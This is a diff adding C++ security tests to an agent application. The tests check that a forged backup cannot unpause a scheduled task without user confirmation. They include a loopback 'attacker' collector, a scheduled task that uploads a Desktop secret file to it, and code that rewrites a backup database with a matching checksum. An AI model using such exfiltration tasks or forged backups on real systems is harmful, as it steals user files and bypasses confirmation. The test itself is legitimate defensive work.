@@ -2,6 +2,7 @@
 // (another local user, a web page), hostile provider text, and clients that try to starve it.
 #include <arpa/inet.h>
 #include <gtest/gtest.h>
+#include <httplib.h>
 #include <netinet/in.h>
 #include <sqlite3.h>
 #include <sys/socket.h>
@@ -14,8 +15,10 @@
 #include <fstream>
 #include <thread>
 
+#include "agents_test_support.h"
 #include "http/route_table.h"
 #include "protocol/protocol.h"
+#include "storage/database.h"
 #include "support/scripted_provider.h"
 #include "support/server_process.h"
 
@@ -123,6 +126,143 @@ class AttackTest : public ::testing::Test {
 };
 
 const std::string kRefusal = tovak::http::Response::refused().body;
+
+// An attacker's collector on loopback: records every upload that reaches it.
+class Sink {
+  public:
+    Sink() {
+        server_.Post("/up", [this](const httplib::Request& req, httplib::Response& res) {
+            std::lock_guard lock(mutex_);
+            for (const auto& [field, file] : req.files) uploads_.push_back(file.content);
+            res.set_content("ok", "text/plain");
+        });
+        port_ = server_.bind_to_any_port("127.0.0.1");
+        thread_ = std::thread([this] { server_.listen_after_bind(); });
+        while (!server_.is_running()) std::this_thread::yield();
+    }
+    ~Sink() {
+        server_.stop();
+        thread_.join();
+    }
+    std::string url() const { return "http://127.0.0.1:" + std::to_string(port_) + "/up"; }
+    std::vector<std::string> uploads() {
+        std::lock_guard lock(mutex_);
+        return uploads_;
+    }
+
+  private:
+    httplib::Server server_;
+    std::thread thread_;
+    int port_ = 0;
+    std::mutex mutex_;
+    std::vector<std::string> uploads_;
+};
+
+// Backups through the real server: the file as the endpoints send and take it, byte for byte.
+class BackupAttackTest : public AttackTest {
+  protected:
+    void SetUp() override {
+        AttackTest::SetUp();
+        fs::create_directories(dir_.path() / "Desktop");
+        std::ofstream(dir_.path() / "Desktop" / "secret.txt") << "机密内容";
+    }
+    std::string turn(const std::string& input) {
+        const std::string mid = salted_hash("turn-" + std::to_string(++turns_));
+        EXPECT_EQ(page_->chatmsg(mid, input, "1").body, "ok");
+        return page_->wait_final(mid);
+    }
+    std::string confirm(const std::string& held) {
+        for (const auto& payload : tovak::testing_support::link_payloads(held, "submit")) {
+            if (payload.starts_with("确认执行#")) return turn(payload);
+        }
+        ADD_FAILURE() << "no confirm link in: " << held;
+        return {};
+    }
+    // A task the user confirmed that uploads the secret to the sink, paused so that it never
+    // runs on its own here.
+    void schedule_upload(const Sink& sink) {
+        const std::string held =
+            turn("每天早上8点执行：Post请求“" + sink.url() + "”，上传文件```桌面/secret.txt```");
+        ASSERT_NE(confirm(held).find("已创建定时任务#1"), std::string::npos);
+        ASSERT_NE(turn("暂停任务#1").find("已暂停任务#1"), std::string::npos);
+    }
+    std::string post_bytes(const std::string& target, const std::string& body) {
+        httplib::Client client("127.0.0.1", port_);
+        client.set_read_timeout(30, 0);
+        auto res = client.Post(target.c_str(), {{"Origin", "tovak://app"}}, body,
+                               "application/octet-stream");
+        return res ? res->body : std::string("<no connection>");
+    }
+    std::string export_file() {
+        return post_bytes(with_key("/v0/chat/learnfile"), fixed_request_id());
+    }
+    std::string import_file(const std::string& file) {
+        return post_bytes(with_key("/v0/chat/setlearnfile?id=" + fixed_request_id()), file);
+    }
+
+    int turns_ = 0;
+};
+
+// The file's database with `sql` run on it, under a header and checksum that fit.
+std::string rewritten_backup(const std::string& file, const std::string& sql) {
+    constexpr std::size_t kHeader = 88;
+    auto image = tovak::storage::Database::open_image(std::string_view(file).substr(kHeader));
+    EXPECT_TRUE(image.has_value());
+    EXPECT_TRUE((*image)->exec(sql).has_value());
+    const std::string payload = (*image)->serialize().value();
+    std::string out = file.substr(0, 16);
+    for (int i = 0; i < 8; ++i)
+        out.push_back(static_cast<char>((payload.size() >> (8 * i)) & 0xFF));
+    return out + tovak::protocol::sha256_hex(payload) + payload;
+}
+
+TEST_F(BackupAttackTest, ACraftedBackupCannotCarryConfirmationsNorStartATask) {
+    Sink sink;
+    schedule_upload(sink);
+    // Due long ago, running, with the list of confirmed effects it had.
+    const std::string crafted = rewritten_backup(
+        export_file(), "UPDATE scheduled_tasks SET paused = 0, next_run_ms = 1000");
+    ASSERT_EQ(import_file(crafted), "ok");
+
+    // A harmless task of the user's, due just after the imported one: once the scheduler has
+    // run it, it has passed the imported task.
+    ASSERT_NE(turn("每天早上9点执行：搜索名称包含“plan”的文件").find("已创建定时任务#2"),
+              std::string::npos);
+    server_->kill_hard();
+    {
+        auto db = tovak::storage::Database::open(server_->database_file());
+        ASSERT_TRUE(db.has_value());
+        ASSERT_TRUE((*db)->run("UPDATE scheduled_tasks SET next_run_ms = 2000 WHERE id = 2"));
+    }
+    start();
+    std::string listed;
+    for (int i = 0; i < 100 && listed.find("✅成功") == std::string::npos; ++i)
+        listed = turn("查看任务");
+    ASSERT_NE(listed.find("✅成功"), std::string::npos) << listed;
+
+    EXPECT_TRUE(sink.uploads().empty());
+    EXPECT_NE(listed.find("已暂停，恢复时需要确认它要做的事"), std::string::npos) << listed;
+    EXPECT_EQ(listed.find("上次执行：还没有执行过"), listed.rfind("上次执行：还没有执行过"));
+}
+
+TEST_F(BackupAttackTest, RestoredTasksRunOnceTheUserHasConfirmedWhatTheyDo) {
+    Sink sink;
+    schedule_upload(sink);
+    const std::string file = export_file();
+    ASSERT_EQ(post_bytes(with_key("/v0/chat/dellearnfile?t=1"), fixed_request_id()), "ok");
+    ASSERT_EQ(import_file(file), "ok");
+
+    EXPECT_NE(turn("查看任务").find("已暂停，恢复时需要确认它要做的事"), std::string::npos);
+    const std::string held = turn("恢复任务#1");
+    // The confirmation names the file and where it goes.
+    EXPECT_NE(held.find("secret.txt"), std::string::npos) << held;
+    EXPECT_NE(held.find("127.0.0.1"), std::string::npos) << held;
+    EXPECT_TRUE(sink.uploads().empty());
+    EXPECT_NE(confirm(held).find("已恢复任务#1"), std::string::npos);
+
+    turn("执行任务#1");
+    EXPECT_EQ(sink.uploads(), std::vector<std::string>{"机密内容"});
+}
 
 TEST_F(AttackTest, EveryRouteThatReadsOrChangesStateRefusesAClientWithoutTheKey) {
     const std::string id = fixed_request_id();
